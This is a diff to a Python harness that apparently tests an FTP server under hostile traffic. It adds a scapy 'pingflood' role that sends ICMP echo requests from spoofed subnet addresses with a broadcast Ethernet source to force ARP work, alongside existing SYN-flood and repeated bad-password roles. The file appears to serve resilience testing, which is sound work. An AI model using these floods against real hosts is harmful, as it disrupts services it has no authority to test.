@@ -14,6 +14,9 @@
   badpass HOST               USER and a wrong PASS again and again, reconnecting when closed
   synflood HOST SOURCE RATE  SYNs to port 21 from the silent address SOURCE, RATE per second (scapy)
   passcost HOST COUNT        PASS-to-230 times of COUNT correct logins; JSON
+  pingflood HOST IFACE RATE  echo requests to HOST from addresses nobody owns on its network, each from
+                             the broadcast Ethernet address (so HOST must ask ARP for every sender),
+                             RATE per second, sent on IFACE (scapy)
 """
 import ftplib
 import json
@@ -196,6 +199,20 @@ def synflood(host, source, rate):
         time.sleep(interval)
 
 
+def pingflood(host, iface, rate):
+    from scapy.all import ICMP, IP, Ether, conf, sendp  # noqa: PLC0415
+    conf.verb = 0
+    interval = 1.0 / rate
+    prefix = host.rsplit(".", 1)[0]
+    n = 0
+    while True:
+        sender = "%s.%d" % (prefix, 2 + n % 90)  # 128.128.1.2 to .91: nobody's
+        n += 1
+        sendp(Ether(src="ff:ff:ff:ff:ff:ff", dst="02:00:00:00:02:17") / IP(src=sender, dst=host) /
+              ICMP(id=n, seq=n), iface=iface)
+        time.sleep(interval)
+
+
 def passcost(host, count):
     times = []
     for _ in range(count):
@@ -212,6 +229,8 @@ def main():
     role, args = sys.argv[1], sys.argv[2:]
     if role == "good":
         good(args[0], float(args[1]), args[2])
+    elif role == "pingflood":
+        pingflood(args[0], args[1], float(args[2]))
     elif role == "greet":
         greet(args[0], int(args[1]))
     elif role == "idle":
